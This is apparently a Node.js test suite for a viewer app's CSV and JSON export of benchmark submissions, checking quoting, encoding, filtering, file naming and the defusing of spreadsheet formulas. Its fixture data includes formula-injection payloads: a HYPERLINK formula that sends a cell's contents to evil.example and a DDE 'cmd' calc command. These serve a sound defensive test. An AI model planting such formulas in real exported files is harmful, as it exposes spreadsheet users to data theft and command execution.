'use strict';
// Saving the listed submissions as CSV and JSON: the bytes the browser writes to the Downloads
// folder, read back by Python's csv module; the rows follow the search, the filters and the list
// order; cells that a spreadsheet would run as formulas are defused; nothing leaves the page.
const { describe, test, before, after } = require('node:test');
const assert = require('node:assert/strict');
const fs = require('node:fs');
const path = require('node:path');
const { execFileSync } = require('node:child_process');
const {
  startViewer, importFiles, showView, cardIds, toasts, record, downloaded, indexOf, packageBytes, writeFile, png, waitFor,
} = require('./viewer-support.js');

const COLUMNS = ['id', 'date', 'benchmark', 'family', 'score', 'hardwareSummary', 'owner', 'source', 'mediaPreserved', 'mediaUnresolved'];
const BOM = Buffer.from([0xef, 0xbb, 0xbf]);

/** Clicks an export button and gives back the file the browser saved (then removes it). */
async function exported(env, page, button) {
  const dir = env.downloadsDir;
  const before = new Set(fs.readdirSync(dir));
  await page.getByRole('button', { name: button, exact: true }).click();
  // Chromium may reserve the final name with an empty file while the bytes still go to a
  // .crdownload file: the download is done only once no such file is left.
  const name = await waitFor(() => {
    const names = fs.readdirSync(dir);
    if (names.some((n) => n.endsWith('.crdownload'))) return undefined;
    const added = names.find((n) => !before.has(n) && !n.startsWith('.'));
    return added !== undefined && fs.statSync(path.join(dir, added)).size > 0 ? added : undefined;
  }, { what: `the file of ${button}` });
  const file = path.join(dir, name);
  const bytes = fs.readFileSync(file);
  fs.rmSync(file);
  return { name, bytes };
}

/** The CSV as Python's csv module reads it: a list of rows of fields. */
function pythonRows(bytes) {
  const file = writeFile('export.csv', bytes);
  const script = 'import csv, json, sys\n'
    + "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
    + '    print(json.dumps(list(csv.reader(f))))\n';
  return JSON.parse(execFileSync('python3', ['-c', script, file], { encoding: 'utf8' }));
}

const pictures = [png(40, 30, [217, 186, 121], 1), png(40, 30, [99, 215, 204], 2)];

// Commas, quotes and line breaks, letters beyond ASCII, and every character that makes a
// spreadsheet cell a formula, spread over the exported fields.
const RECORDS = [
  record('x4', {
    benchmark: 'Plain - 1M', family: '', score: '', hardwareSummary: '', date: '', owner: undefined, source: undefined,
  }),
  record('x2', {
    benchmark: '=HYPERLINK("https://evil.example/?"&A1,"Open")', family: "=cmd|' /C calc'!A0", score: '+41 233 marks',
    hardwareSummary: '-5 °C chiller', owner: '@rigmaster', date: '2020-01-01',
  }),
  record('x1', {
    benchmark: 'SuperPi, 1M "fast"', score: '7sec 512ms', hardwareSummary: 'Core i7 920\nX58, "Rampage"', owner: 'Jürgen Ødegård',
    date: '2021-03-04',
    media: [
      downloaded('media/x1/01.png', pictures[0]), downloaded('media/x1/02.png', pictures[1]),
      { label: 'Lost', sourceUrl: 'https://img.hwbot.org/lost.png', status: 'fetch-failed' },
    ],
  }),
  record('x3', {
    benchmark: '\tTabbed bench', family: '', score: '\r\nCR first', hardwareSummary: 'Ryzen 9 · 水冷 · Смазка 🧊',
    date: '2019-05-05', source: 'https://esports.hwbot.org/submissions/x3?a=1,2',
  }),
  record(12345, {
    benchmark: 'Line\r\nbreak and a lone \r return', family: '', score: 'quote " inside', hardwareSummary: 'a,b,"c"', date: '2018-02-02',
    owner: 'Åsa',
  }),
  record('x6', {
    benchmark: 'wPrime - 32M', family: 'wPrime', score: '3sec 120ms', date: '2017-01-01',
    media: [downloaded('media/x6/01.png', pictures[0], { sha256: '0'.repeat(64) })],
  }),
];
const SOURCE = (id) => `https://esports.hwbot.org/submissions/${id}`;

// The rows in list order (newest first, undated last), as the stored values with formulas defused.
const EXPECTED = [
  ['x1', '2021-03-04', 'SuperPi, 1M "fast"', 'SuperPi', '7sec 512ms', 'Core i7 920\nX58, "Rampage"', 'Jürgen Ødegård', SOURCE('x1'), '2', '1'],
  ['x2', '2020-01-01', `'=HYPERLINK("https://evil.example/?"&A1,"Open")`, `'=cmd|' /C calc'!A0`, "'+41 233 marks",
    "'-5 °C chiller", "'@rigmaster", SOURCE('x2'), '0', '0'],
  ['x3', '2019-05-05', "'\tTabbed bench", "'\tTabbed bench", "'\r\nCR first", 'Ryzen 9 · 水冷 · Смазка 🧊', 'rigmaster',
    'https://esports.hwbot.org/submissions/x3?a=1,2', '0', '0'],
  ['12345', '2018-02-02', 'Line\r\nbreak and a lone \r return', 'Line\r\nbreak and a lone \r return', 'quote " inside', 'a,b,"c"', 'Åsa',
    SOURCE(12345), '0', '0'],
  ['x6', '2017-01-01', 'wPrime - 32M', 'wPrime', '3sec 120ms', 'Intel Core i9 · Z790', 'rigmaster', SOURCE('x6'), '0', '1'],
  ['x4', '', 'Plain - 1M', 'Plain', '', '', '', '', '0', '0'],
];

describe('export of the listed submissions', () => {
  let env;
  let zip;
  before(async () => {
    env = await startViewer();
    zip = writeFile('export.zip', await packageBytes({
      records: RECORDS,
      files: { 'media/x1/01.png': pictures[0], 'media/x1/02.png': pictures[1], 'media/x6/01.png': pictures[0] },
    }));
  });
  after(async () => { await env?.close(); });

  test('CSV: byte-order mark, header, RFC 4180 quoting and defused formulas, read back by Python', async () => {
    const page = await env.open();
    await page.clock.setFixedTime(new Date('2026-05-06T07:08:09Z'));
    await importFiles(page, [zip]);
    await showView(page, 'submissions');
    const { name, bytes } = await exported(env, page, 'Export CSV');
    assert.equal(name, 'QorvaVault_submissions_2026-05-06.csv');
    assert.deepEqual(bytes.subarray(0, 3), BOM);
    const csv = bytes.subarray(3).toString('utf8');
    assert.ok(csv.startsWith(`${COLUMNS.join(',')}\r\n`), 'header row');
    assert.ok(csv.endsWith('\r\n'), 'every row ends in CRLF');
    // Quoted exactly where RFC 4180 asks: a comma, a quote or a line break in the field.
    assert.ok(csv.includes('\r\nx1,2021-03-04,"SuperPi, 1M ""fast""",SuperPi,7sec 512ms,"Core i7 920\nX58, ""Rampage"""'), csv);
    assert.ok(csv.includes('\r\nx4,,Plain - 1M,Plain,,,,,0,0\r\n'), 'empty values stay empty');

    const rows = pythonRows(bytes);
    assert.deepEqual(rows[0], COLUMNS);
    assert.equal(rows.length, EXPECTED.length + 1);
    EXPECTED.forEach((expected, at) => {
      COLUMNS.forEach((column, field) => assert.equal(rows[at + 1][field], expected[field], `${expected[0]} ${column}`));
    });
    assert.deepEqual(rows.slice(1).map((row) => row[0]), await cardIds(page, '#submissionCards'));
    assert.equal((await toasts(page)).at(-1), 'Exported 6 submission records to QorvaVault_submissions_2026-05-06.csv in your downloads folder.');
    assert.deepEqual(page.log.requests.filter((url) => !url.startsWith('file:') && !url.startsWith('blob:')), []);
    assert.deepEqual(page.log.errors, []);
    await page.close();
  });

  test('JSON: the same rows as objects with the stored values, nothing defused', async () => {
    const page = await env.open();
    await page.clock.setFixedTime(new Date('2026-05-06T07:08:09Z'));
    await importFiles(page, [zip]);
    await showView(page, 'submissions');
    const { name, bytes } = await exported(env, page, 'Export JSON');
    assert.equal(name, 'QorvaVault_submissions_2026-05-06.json');
    assert.notDeepEqual(bytes.subarray(0, 3), BOM);
    const rows = JSON.parse(bytes.toString('utf8'));
    assert.ok(Array.isArray(rows));
    const raw = (value) => (/^'[=+\-@\t\r]/.test(value) ? value.slice(1) : value);
    assert.deepEqual(rows, EXPECTED.map((fields) => Object.fromEntries(COLUMNS.map((column, at) => [column,
      column.startsWith('media') ? Number(fields[at]) : raw(fields[at])]))));
    assert.deepEqual(Object.keys(rows[0]), COLUMNS);
    assert.ok(bytes.toString('utf8').startsWith('[\n  {\n    "id": "x1",'), 'two-space indentation');
    assert.deepEqual(page.log.errors, []);
    await page.close();
  });

  test('the export follows the search, the filters and the list order', async () => {
    const page = await env.open();
    await showView(page, 'submissions');
    // The preview lists its six illustrative records, and they are what is saved.
    let file = await exported(env, page, 'Export JSON');
    assert.deepEqual(JSON.parse(file.bytes).map((row) => row.id), await cardIds(page, '#submissionCards'));
    assert.equal(JSON.parse(file.bytes).length, 6);

    const dated = (id, date, over = {}) => record(id, { date, ...over });
    await importFiles(page, [writeFile('listed.json', Buffer.from(JSON.stringify(indexOf([
      dated('a1', '2021-01-01'), dated('a2', '2021-06-01', { benchmark: '3DMark Time Spy', family: '3DMark', score: '12 000 marks' }),
      dated('a3', '2020-01-01'), dated('a4', '2021-03-01', { score: '7sec 001ms' }), dated('a5', ''),
      dated('a6', '2021-03-01', { score: '7sec 002ms', hardwareSummary: 'Core i7 920' }),
    ]))))]);
    await showView(page, 'submissions');
    const listed = async (button) => {
      const saved = await exported(env, page, button);
      return button === 'Export CSV' ? pythonRows(saved.bytes).slice(1).map((row) => row[0]) : JSON.parse(saved.bytes).map((row) => row.id);
    };
    const cases = [
      // year, family, search, the ids listed
      ['', '', '', ['a2', 'a4', 'a6', 'a1', 'a3', 'a5']],
      ['2021', '', '', ['a2', 'a4', 'a6', 'a1']],
      ['2021', 'SuperPi', '', ['a4', 'a6', 'a1']],
      ['2021', 'SuperPi', '7sec 00', ['a4', 'a6']],
      ['', '', 'I7 920', ['a6']],
    ];
    for (const [year, family, search, ids] of cases) {
      await page.selectOption('#yearFilter', year);
      await page.selectOption('#familyFilter', family);
      await page.fill('#searchBox', search);
      assert.deepEqual(await cardIds(page, '#submissionCards'), ids, `cards for ${[year, family, search]}`);
      for (const button of ['Export CSV', 'Export JSON']) {
        assert.deepEqual(await listed(button), ids, `${button} for ${[year, family, search]}`);
      }
    }

    // Nothing listed: no file, and the toast says why.
    await page.fill('#searchBox', 'no such submission');
    const before = fs.readdirSync(env.downloadsDir);
    await page.getByRole('button', { name: 'Export CSV', exact: true }).click();
    assert.equal((await toasts(page)).at(-1), 'No submissions are listed, so there is nothing to export.');
    await page.waitForTimeout(500);
    assert.deepEqual(fs.readdirSync(env.downloadsDir), before);
    assert.deepEqual(page.log.errors, []);
    await page.close();
  });

  test('the file is named after the user\'s own calendar day', async () => {
    // At 12:30 UTC it is already the next day on Kiritimati; at 05:00 UTC still the day before in Los Angeles.
    for (const [timezoneId, now, day] of [
      ['Pacific/Kiritimati', '2026-03-01T12:30:00Z', '2026-03-02'],
      ['America/Los_Angeles', '2026-03-01T05:00:00Z', '2026-02-28'],
    ]) {
      const zoned = await startViewer({ timezoneId });
      try {
        const page = await zoned.open();
        await page.clock.setFixedTime(new Date(now));
        await showView(page, 'submissions');
        assert.equal((await exported(zoned, page, 'Export CSV')).name, `QorvaVault_submissions_${day}.csv`, timezoneId);
        assert.equal((await exported(zoned, page, 'Export JSON')).name, `QorvaVault_submissions_${day}.json`, timezoneId);
      } finally {
        await zoned.close();
      }
    }
  });
});
